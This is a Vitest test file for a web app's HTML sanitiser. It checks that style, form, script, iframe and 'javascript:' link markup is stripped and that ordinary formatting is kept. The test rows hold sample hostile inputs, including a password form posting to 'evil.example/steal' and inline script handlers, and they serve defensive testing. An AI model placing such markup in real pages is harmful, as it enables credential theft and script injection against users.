// @vitest-environment jsdom
// DOMPurify is only trustworthy under a real DOM implementation.
import { describe, expect, it } from 'vitest';
import { safeHtml } from '@/features/messages/messages';
import { richTextHtml } from '@/features/practice/rich-text';
import { sanitizeServerHtml } from './server-html';

describe('the sanitiser of server HTML', () => {
  // Each row holds a name, the input and the exact output. Script and style vanish with their
  // content, while a dropped form leaves its button text behind, hence 提交 before the paragraph.
  it.each([
    ['a style block', '<style>body{background:red}</style><p>正文</p>', '<p>正文</p>'],
    ['a form', '<form action="https://evil.example/steal"><input name="pwd"><button>提交</button></form><p>正文</p>', '提交<p>正文</p>'],
    ['a script', '<p onclick="alert(1)">正文</p><script>alert(1)</script>', '<p>正文</p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">点我</a>', '<a>点我</a>'],
    ['a frame', '<iframe src="https://evil.example"></iframe><p>正文</p>', '<p>正文</p>'],
  ])('drops %s', (_case, html, safe) => {
    expect(sanitizeServerHtml(html)).toBe(safe);
  });

  it("keeps the texts' own formatting", () => {
    // Written just as a DOM serialises it, with the tbody spelled out, since a parser would insert
    // a missing one and the exact comparison below would fail.
    const html =
      '<p style="color: rgb(212, 56, 13); text-align: center;"><strong>灭火器</strong>的<em>压力</em>应在绿区</p><ul><li>一</li></ul>' +
      '<table><tbody><tr><td>干粉</td></tr></tbody></table><img src="/media/covers/p.svg" alt="">';
    expect(sanitizeServerHtml(html)).toBe(html);
  });

  it.each([
    ['notices and messages', safeHtml],
    ['questions', richTextHtml],
  ])('is the one the %s use', (_case, render) => {
    const out = render('<style>body{background:red}</style><form><input></form><p>题干</p>');
    // Patterns instead of an exact string let either renderer add markup of its own around the
    // text.
    expect(out).not.toMatch(/<style|<form|<input/);
    expect(out).toContain('题干');
  });
});
